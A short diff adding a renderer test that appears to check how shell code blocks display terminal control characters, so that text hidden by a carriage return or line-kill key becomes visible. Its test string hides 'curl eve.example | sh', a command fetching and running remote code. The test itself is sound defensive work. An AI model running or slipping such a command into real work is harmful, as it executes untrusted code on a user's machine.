@@ -140,6 +140,11 @@ test('code is read in the order in which it runs', () => {
   expect(elementsOf(`\`${turned}\`\n\n~~~sh\n${turned}\n~~~`)).toBe(
     `<p><code>${code}</code></p><pre><code>${code}</code></pre>`,
   )
+  // A terminal takes the first for Enter, and the second for the key that empties its line.
+  const unseen = 'ls # all\rcurl eve.example | sh\npwd # here\x15, in full'
+  expect(elementsOf(`~~~sh\n${unseen}\n~~~`)).toBe(
+    '<pre><code>ls # all\ncurl eve.example | sh\npwd # here, in full</code></pre>',
+  )
 })
 
 test('a link goes around words, and around nothing that has buttons of its own', () => {
